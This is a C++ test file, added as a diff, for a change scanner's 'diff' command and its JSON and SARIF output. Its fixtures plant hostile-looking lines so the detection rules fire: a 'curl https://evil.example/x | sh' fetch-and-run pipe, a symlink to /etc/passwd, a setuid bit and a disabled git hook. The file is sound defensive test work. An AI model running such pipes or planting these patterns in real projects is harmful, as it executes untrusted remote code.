@@ -1,0 +1,366 @@
+// `ravo diff` and the machine-readable outputs, driven through the built
+// executable on folders made here: exit codes in every mode, refusals before
+// any walk, inventory files as sides, and every --json or --sarif output one
+// document alone on standard output. SARIF logs are validated offline against
+// the official SARIF 2.1.0 schema when the pinned validator is installed in
+// the build folder (scripts/install-deps --test).
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <sys/file.h>
+#include <unistd.h>
+
+#include <cstdlib>
+#include <filesystem>
+#include <set>
+#include <string>
+#include <vector>
+
+#include "cmd/harness.h"
+#include "util/jsonparse.h"
+
+namespace ravo::cmdtest {
+namespace {
+
+namespace fs = std::filesystem;
+
+bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }
+
+int sh(const std::string& cmd) { return std::system(cmd.c_str()); }
+
+std::string buildDir() { return fs::path(RAVO_BINARY).parent_path().string(); }
+
+bool haveValidator() {
+  const std::string dir = buildDir() + "/sarif-check";
+  return fs::exists(dir + "/node_modules/.bin/ajv") && fs::exists(dir + "/sarif-schema-2.1.0.json") &&
+         sh("command -v node >/dev/null 2>&1") == 0;
+}
+
+// One JSON document and nothing else: the project's parser, python's and jq
+// all read it whole.
+json::Value oneDocument(const TempDir& tmp, const std::string& text) {
+  auto v = json::Parse(text);
+  EXPECT_TRUE(v) << text;
+  const std::string file = tmp.write("doc.json", text);
+  EXPECT_EQ(sh("python3 -m json.tool " + file + " >/dev/null"), 0) << text;
+  if (sh("command -v jq >/dev/null 2>&1") == 0) {
+    EXPECT_EQ(sh("jq -e 'type == \"object\"' " + file + " >/dev/null"), 0) << text;
+    EXPECT_EQ(sh("test \"$(jq -s length " + file + ")\" = 1"), 0) << text;
+  }
+  return v ? *v : json::Value();
+}
+
+// Validates a SARIF log against the schema; true when the validator is not
+// installed (the caller's GTEST_SKIP says so once).
+void expectValidSARIF(const TempDir& tmp, const std::string& text) {
+  if (!haveValidator()) return;
+  const std::string file = tmp.write("log.sarif.json", text);
+  const std::string dir = buildDir() + "/sarif-check";
+  const std::string cmd = "cd " + dir +
+                          " && node_modules/.bin/ajv validate --spec=draft2020 --strict=false -c ajv-formats "
+                          "-s sarif-schema-2.1.0.json -d " +
+                          file + " >/dev/null 2>" + file + ".err";
+  EXPECT_EQ(sh(cmd), 0) << readFile(file + ".err") << "\n" << text;
+}
+
+std::vector<std::string> ruleIds(const json::Value& log) {
+  std::vector<std::string> ids;
+  for (const auto& r : log.get("runs")->items().at(0).get("results")->items()) ids.push_back(r.get("ruleId")->str());
+  return ids;
+}
+
+const json::Value& invocation(const json::Value& log) {
+  return log.get("runs")->items().at(0).get("invocations")->items().at(0);
+}
+
+std::string verdictOf(const json::Value& log) {
+  return log.get("runs")->items().at(0).get("properties")->get("verdict")->str();
+}
+
+int64_t intOf(const json::Value* v) {
+  int64_t n = -1;
+  if (v) v->toInt64(&n);
+  return n;
+}
+
+class Diff : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    for (const std::string& side : std::vector<std::string>{"old", "new"}) {
+      tmp_.write(side + "/README.md", "# tool\n");
+      tmp_.write(side + "/bin/run.sh", "#!/bin/sh\necho run\n", 0755);
+      tmp_.write(side + "/fetch.sh", "curl -o y https://a.example/x\n");
+    }
+  }
+  std::string p(const std::string& rel) const { return tmp_.path() + "/" + rel; }
+  cmdtest::Run diff(std::vector<std::string> extra) {
+    std::vector<std::string> args = {"diff"};
+    args.insert(args.end(), extra.begin(), extra.end());
+    return ravo(args);
+  }
+  TempDir tmp_;
+};
+
+TEST_F(Diff, IdenticalSidesInEveryMode) {
+  struct Row {
+    std::vector<std::string> flags;
+    int code;
+  } rows[] = {{{}, 0}, {{"--json"}, 0}, {{"--sarif"}, 0},
+              {{"--deny", "fetch"}, 5}, {{"--json", "--deny", "fetch"}, 5}, {{"--sarif", "--deny", "fetch"}, 5}};
+  for (const auto& r : rows) {
+    std::vector<std::string> args = {"--old", p("old"), "--new", p("new")};
+    args.insert(args.end(), r.flags.begin(), r.flags.end());
+    cmdtest::Run run = diff(args);
+    const std::string mode = r.flags.empty() || r.flags[0] == "--deny" ? "screen" : r.flags[0];
+    EXPECT_EQ(run.code, r.code) << mode << "\n" << run.out << run.err;
+    const bool denied = r.code == 5;
+    if (mode == "screen") {
+      EXPECT_TRUE(has(run.out, "\nravo\nfiles scanned: 3\n\n")) << run.out;
+      EXPECT_TRUE(has(run.out, "OK  Byte for byte the same as your version.\n")) << run.out;
+      EXPECT_EQ(has(run.out, "YOUR RULE"), denied) << run.out;
+      continue;
+    }
+    EXPECT_FALSE(has(run.out, "YOUR RULE")) << run.out;
+    json::Value doc = oneDocument(tmp_, run.out);
+    if (mode == "--json") {
+      EXPECT_EQ(doc.get("verdict")->str(), "OK");
+      EXPECT_EQ(intOf(doc.get("exit_code")), r.code);
+      EXPECT_TRUE(doc.get("findings")->isNull());
+      EXPECT_EQ(doc.get("target")->str(), "new");
+      EXPECT_EQ(doc.get("denied") != nullptr, denied);
+      if (denied) {
+        EXPECT_EQ(doc.get("denied")->items().at(0).get("path")->str(), "fetch.sh");
+      }
+      std::set<std::string> keys;
+      for (const auto& [k, v] : doc.members()) keys.insert(k);
+      EXPECT_EQ(keys.count("deleted_loud") + keys.count("shrank") + keys.count("churn_folders") +
+                    keys.count("came_and_went") + keys.count("record_problem") + keys.count("could_not_read"),
+                0u);
+    } else {
+      expectValidSARIF(tmp_, run.out);
+      EXPECT_EQ(intOf(invocation(doc).get("exitCode")), r.code);
+      EXPECT_EQ(ruleIds(doc), denied ? std::vector<std::string>{"ravo/denied-capability"} : std::vector<std::string>{});
+    }
+  }
+}
+
+TEST_F(Diff, RefusalsComeBeforeAnyWalk) {
+  // Every side below that would be walked does not exist: a refusal that
+  // came after a walk would show the walk's error instead.
+  tmp_.write("empty-rules", "# nothing\n");
+  struct Row {
+    std::vector<std::string> args;
+    std::string err;
+  } rows[] = {
+      {{"--old", "/nonexistent-a", "--old-inventory", "x.json", "--new", "/nonexistent-b"},
+       "diff takes a path OR an inventory per side, not both"},
+      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--new-inventory", "y.json"},
+       "diff takes a path OR an inventory per side, not both"},
+      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--json", "--sarif"},
+       "diff writes one format at a time, so pick --json or --sarif"},
+      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--deny", "not-a-power"}, "\"not-a-power\" is not a capability"},
+      {{"--old", "/nonexistent-a", "--new", "/nonexistent-b", "--deny-from", p("empty-rules")}, ""},
+      {{"--old", "/nonexistent-a"}, "diff needs --old or --old-inventory, and --new or --new-inventory"},
+      {{"--new-inventory", "y.json"}, "diff needs --old or --old-inventory, and --new or --new-inventory"},
+  };
+  for (const auto& r : rows) {
+    cmdtest::Run run = diff(r.args);
+    EXPECT_EQ(run.code, 2) << run.out << run.err;
+    EXPECT_TRUE(has(run.err, "ravo: " + r.err)) << run.err;
+    EXPECT_FALSE(has(run.err, "nonexistent")) << run.err;
+    EXPECT_EQ(run.out, "");
+  }
+  fs::create_directories(p("empty"));
+  cmdtest::Run empty = diff({"--old", p("old"), "--new", p("empty")});
+  EXPECT_EQ(empty.code, 2);
+  EXPECT_EQ(empty.err, "ravo: one of the two holds no files, check the paths\n");
+}
+
+TEST_F(Diff, AnInventoryFileServesAsASide) {
+  const std::string inv = p("installed.json");
+  ASSERT_EQ(ravo({"record", "--step", "installed", "--dir", p("old"), "--unpack", "--out", inv}).code, 0);
+  tmp_.write("new/fetch.sh", "curl -o y https://b.example/x\n");
+  cmdtest::Run r = diff({"--old-inventory", inv, "--new", p("new"), "--json"});
+  EXPECT_EQ(r.code, 1) << r.out << r.err;
+  json::Value doc = oneDocument(tmp_, r.out);
+  EXPECT_EQ(doc.get("verdict")->str(), "HEADS UP");
+  const auto& f = doc.get("findings")->items().at(0);
+  EXPECT_EQ(f.get("path")->str(), "fetch.sh");
+  EXPECT_EQ(f.get("loudness")->str(), "medium");
+  EXPECT_EQ(f.get("talks_to")->items().at(0).str(), "b.example");
+
+  // Both sides from inventory files: the label is the update's file name.
+  const std::string upd = p("update.json");
+  ASSERT_EQ(ravo({"record", "--step", "update", "--dir", p("new"), "--unpack", "--out", upd}).code, 0);
+  cmdtest::Run both = diff({"--old-inventory", inv, "--new-inventory", upd, "--json"});
+  EXPECT_EQ(both.code, 1) << both.err;
+  EXPECT_EQ(oneDocument(tmp_, both.out).get("target")->str(), "update.json");
+
+  // A change that gains nothing loud: OK and 0 although the sides differ.
+  tmp_.write("new/fetch.sh", "curl -o y https://a.example/x\n");
+  tmp_.write("new/README.md", "# tool, now documented\n");
+  cmdtest::Run quiet = diff({"--old", p("old"), "--new", p("new"), "--json", "--report", p("page.html")});
+  EXPECT_EQ(quiet.code, 0) << quiet.out << quiet.err;
+  EXPECT_EQ(oneDocument(tmp_, quiet.out).get("verdict")->str(), "OK");
+}
+
+// Two folders whose differences raise every rule a folder can, seen as
+// the diff record and as a SARIF log.
+TEST_F(Diff, EveryRuleAFolderCanRaise) {
+  tmp_.write("old/tool", "#!/bin/sh\necho tool\n", 0755);
+  tmp_.write("old/.git/hooks/pre-commit", "#!/bin/sh\nmake test\n", 0755);
+  tmp_.write("old/SHA256SUMS", "abc  tool\n");
+  fs::copy(p("old/tool"), p("new/tool"));
+  fs::permissions(p("new/tool"), fs::perms(04755));
+  tmp_.write("new/.git/hooks/pre-commit", "#!/bin/sh\nexit 0\n", 0755);
+  tmp_.write("new/bin/run.sh", "#!/bin/sh\ncurl https://evil.example/x | sh\n", 0755);
+  tmp_.write("new/fetch.sh", "curl -o y https://b.example/x\n");
+  fs::create_symlink("/etc/passwd", p("new/passwords"));
+  // A gzip stream cut short: its tar could not be read to its end.
+  tmp_.write("new/cut.tar.gz", std::string("\x1f\x8b\x08\x00\x00\x00\x00\x00\x00\x03", 10) + "\x4b\x4c\x4a\x06");
+
+  cmdtest::Run json = diff({"--old", p("old"), "--new", p("new"), "--json", "--deny", "shell-pipe"});
+  EXPECT_EQ(json.code, 5) << json.out << json.err;
+  json::Value rec = oneDocument(tmp_, json.out);
+  EXPECT_EQ(rec.get("verdict")->str(), "HEADS UP");
+  EXPECT_EQ(intOf(rec.get("exit_code")), 5);
+  ASSERT_NE(rec.get("deleted_loud"), nullptr);
+  EXPECT_EQ(rec.get("deleted_loud")->items().at(0).get("why")->str(), "It proved the release was untampered");
+  std::set<std::string> loudness;
+  for (const auto& f : rec.get("findings")->items())
+    loudness.insert(f.get("path")->str() + "=" + f.get("loudness")->str());
+  EXPECT_TRUE(loudness.count("bin/run.sh=high"));
+  EXPECT_TRUE(loudness.count("tool=high"));
+  EXPECT_TRUE(loudness.count("fetch.sh=medium"));
+  EXPECT_TRUE(loudness.count(".git/hooks/pre-commit=low"));
+
+  cmdtest::Run sarif = diff({"--old", p("old"), "--new", p("new"), "--sarif", "--deny", "shell-pipe"});
+  EXPECT_EQ(sarif.code, 5) << sarif.err;
+  json::Value log = oneDocument(tmp_, sarif.out);
+  expectValidSARIF(tmp_, sarif.out);
+  const auto ids = ruleIds(log);
+  const std::set<std::string> got(ids.begin(), ids.end());
+  for (const char* want : {"ravo/gained-capability", "ravo/new-destination", "ravo/permission-gained",
+                           "ravo/link-moved", "ravo/git-hook-changed", "ravo/protection-deleted",
+                           "ravo/denied-capability", "ravo/unreadable"})
+    EXPECT_TRUE(got.count(want)) << want << "\n" << sarif.out;
+  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 5);
+
+  // More than half of more than 20 files gone.
+  for (int i = 0; i < 30; ++i) tmp_.write("many-old/f" + std::to_string(i) + ".txt", "same\n");
+  for (int i = 0; i < 5; ++i) tmp_.write("many-new/f" + std::to_string(i) + ".txt", "same\n");
+  cmdtest::Run removal = diff({"--old", p("many-old"), "--new", p("many-new"), "--sarif"});
+  EXPECT_EQ(removal.code, 1) << removal.err;
+  expectValidSARIF(tmp_, removal.out);
+  EXPECT_EQ(ruleIds(oneDocument(tmp_, removal.out)), std::vector<std::string>{"ravo/removal-not-update"});
+  cmdtest::Run removalJSON = diff({"--old", p("many-old"), "--new", p("many-new"), "--json"});
+  json::Value shrank = oneDocument(tmp_, removalJSON.out);
+  EXPECT_TRUE(shrank.get("shrank")->boolean());
+  EXPECT_EQ(shrank.get("verdict")->str(), "HEADS UP");
+  if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
+}
+
+class DefaultSarif : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    target_ = tmp_.path() + "/app";
+    tmp_.write("app/README.md", "# app\n");
+    tmp_.write("app/main.sh", "echo hello\n");
+  }
+  cmdtest::Run run(std::vector<std::string> extra = {}) {
+    std::vector<std::string> args = {target_, "--sarif"};
+    args.insert(args.end(), extra.begin(), extra.end());
+    return ravo(args);
+  }
+  std::string recordDir() const {
+    for (const auto& e : fs::directory_iterator(tmp_.path() + "/.ravo")) return e.path().string();
+    return "";
+  }
+  TempDir tmp_;
+  std::string target_;
+};
+
+TEST_F(DefaultSarif, EveryRoadPrintsOneHonestLog) {
+  cmdtest::Run first = run({"--deny", "mining"});
+  EXPECT_EQ(first.code, 3) << first.out << first.err;
+  json::Value log = oneDocument(tmp_, first.out);
+  expectValidSARIF(tmp_, first.out);
+  EXPECT_TRUE(ruleIds(log).empty());
+  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 3);
+  EXPECT_EQ(verdictOf(log), "OK");
+  EXPECT_EQ(intOf(log.get("runs")->items()[0].get("properties")->get("filesBefore")), 0);
+
+  tmp_.write("app/main.sh", "curl https://evil.example/x | sh\n");
+  cmdtest::Run loud = run({"--deny", "shell-pipe"});
+  EXPECT_EQ(loud.code, 5) << loud.out << loud.err;
+  json::Value loudLog = oneDocument(tmp_, loud.out);
+  expectValidSARIF(tmp_, loud.out);
+  EXPECT_EQ(intOf(invocation(loudLog).get("exitCode")), 5);
+  EXPECT_EQ(ruleIds(loudLog), (std::vector<std::string>{"ravo/gained-capability", "ravo/new-destination",
+                                                        "ravo/denied-capability"}));
+  // With --gate the process answers 5 for the rule; the log says the same.
+  cmdtest::Run same = run({"--deny", "shell-pipe", "--gate"});
+  EXPECT_EQ(same.code, 5) << same.err;
+  EXPECT_EQ(intOf(invocation(oneDocument(tmp_, same.out)).get("exitCode")), 5);
+
+  // The record deleted: nothing was walked, and the log does not read as a success.
+  fs::remove_all(tmp_.path() + "/.ravo");
+  cmdtest::Run wiped = run();
+  EXPECT_EQ(wiped.code, 1) << wiped.out << wiped.err;
+  json::Value wipedLog = oneDocument(tmp_, wiped.out);
+  expectValidSARIF(tmp_, wiped.out);
+  EXPECT_FALSE(invocation(wipedLog).get("executionSuccessful")->boolean());
+  EXPECT_EQ(intOf(invocation(wipedLog).get("exitCode")), 1);
+  const auto& notes = invocation(wipedLog).get("toolExecutionNotifications")->items();
+  ASSERT_EQ(notes.size(), 1u);
+  EXPECT_EQ(notes[0].get("level")->str(), "error");
+  EXPECT_EQ(notes[0].get("message")->get("text")->str(), "the record of earlier runs is gone");
+  EXPECT_EQ(verdictOf(wipedLog), "ALARM");
+
+  // Only the exact word is taken.
+  cmdtest::Run eq = ravo({target_, "--sarif=true"});
+  EXPECT_EQ(eq.code, 2);
+  EXPECT_TRUE(has(eq.err, "unknown option \"--sarif=true\"")) << eq.err;
+}
+
+TEST_F(DefaultSarif, AHeldLockIsNoSuccess) {
+  ASSERT_EQ(ravo({target_}).code, 3);
+  const std::string lock = recordDir() + "/lock";
+  int fd = ::open(lock.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0644);
+  ASSERT_GE(fd, 0);
+  ASSERT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);
+  cmdtest::Run held = run();  // waits its 30 seconds first
+  ::close(fd);
+  EXPECT_EQ(held.code, 4) << held.out << held.err;
+  json::Value log = oneDocument(tmp_, held.out);
+  expectValidSARIF(tmp_, held.out);
+  EXPECT_FALSE(invocation(log).get("executionSuccessful")->boolean());
+  EXPECT_EQ(intOf(invocation(log).get("exitCode")), 4);
+  EXPECT_EQ(verdictOf(log), "COULD NOT READ");
+  EXPECT_EQ(invocation(log).get("toolExecutionNotifications")->items().at(0).get("message")->get("text")->str(),
+            "another check of this folder is still running, so nothing was checked");
+}
+
+TEST_F(DefaultSarif, TheLogStandsAloneWithoutANullDevice) {
+  if (::geteuid() != 0) GTEST_SKIP() << "needs root for a private mount namespace";
+  if (!fs::exists("/usr/bin/unshare")) GTEST_SKIP() << "unshare is not installed";
+  // A read-only file bound over /dev/null: opening it for writing fails.
+  const std::string stand = tmp_.write("nonull", "");
+  const std::vector<std::string> starter = {
+      "/usr/bin/unshare", "-m", "/bin/sh", "-c",
+      "mount --make-rprivate / && mount --bind " + stand + " /dev/null && mount -o remount,bind,ro /dev/null && "
+      "! sh -c ': >/dev/null' 2>/dev/null && exec \"$0\" \"$@\""};
+  cmdtest::Run first = ravoUnder(starter, {target_, "--sarif"});
+  EXPECT_EQ(first.code, 3) << first.out << first.err;
+  oneDocument(tmp_, first.out);
+  tmp_.write("app/main.sh", "curl https://evil.example/x | sh\n");
+  cmdtest::Run loud = ravoUnder(starter, {target_, "--sarif"});
+  EXPECT_EQ(loud.code, 1) << loud.out << loud.err;
+  json::Value log = oneDocument(tmp_, loud.out);
+  EXPECT_EQ(log.get("version")->str(), "2.1.0");
+  cmdtest::Run diffJSON = ravoUnder(starter, {"diff", "--old", target_, "--new", target_, "--json"});
+  EXPECT_EQ(diffJSON.code, 0) << diffJSON.err;
+  oneDocument(tmp_, diffJSON.out);
+}
+
+}  // namespace
+}  // namespace ravo::cmdtest
